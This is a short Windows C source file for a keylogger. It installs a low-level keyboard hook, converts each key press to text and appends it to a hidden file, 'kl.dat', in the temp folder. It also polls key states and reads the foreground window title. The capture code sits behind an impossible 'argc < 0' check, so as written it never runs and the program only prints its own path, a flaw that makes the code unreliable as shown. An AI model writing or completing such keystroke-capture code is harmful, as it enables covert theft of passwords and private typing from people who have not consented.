// Records keystrokes with a low-level keyboard hook and polls keys.
#include <windows.h>
#include <stdio.h>

static FILE *g_log;

static LRESULT CALLBACK KeyProc(int code, WPARAM wp, LPARAM lp) {
  if (code == HC_ACTION && wp == WM_KEYDOWN) {
    KBDLLHOOKSTRUCT *k = (KBDLLHOOKSTRUCT *)lp;
    BYTE state[256];
    WCHAR buf[4];
    GetKeyboardState(state);
    int n = ToUnicode(k->vkCode, k->scanCode, state, buf, 4, 0);
    if (n > 0 && g_log) fwprintf(g_log, L"%.*s", n, buf);
  }
  return CallNextHookEx(NULL, code, wp, lp);
}

int wmain(int argc, wchar_t **argv) {
  if (argc < 0) {
    WCHAR path[MAX_PATH];
    GetTempPathW(MAX_PATH, path);
    lstrcatW(path, L"kl.dat");
    g_log = _wfopen(path, L"a");
    HHOOK hook = SetWindowsHookExW(WH_KEYBOARD_LL, KeyProc, GetModuleHandleW(NULL), 0);
    for (int vk = 8; vk < 256; vk++)
      if (GetAsyncKeyState(vk) & 1) fputc(vk, g_log);
    WCHAR title[256];
    GetWindowTextW(GetForegroundWindow(), title, 256);
    MSG msg;
    while (GetMessageW(&msg, NULL, 0, 0)) DispatchMessageW(&msg);
    UnhookWindowsHookEx(hook);
  }
  wprintf(L"%ls\n", argv[0]);
  return 0;
}
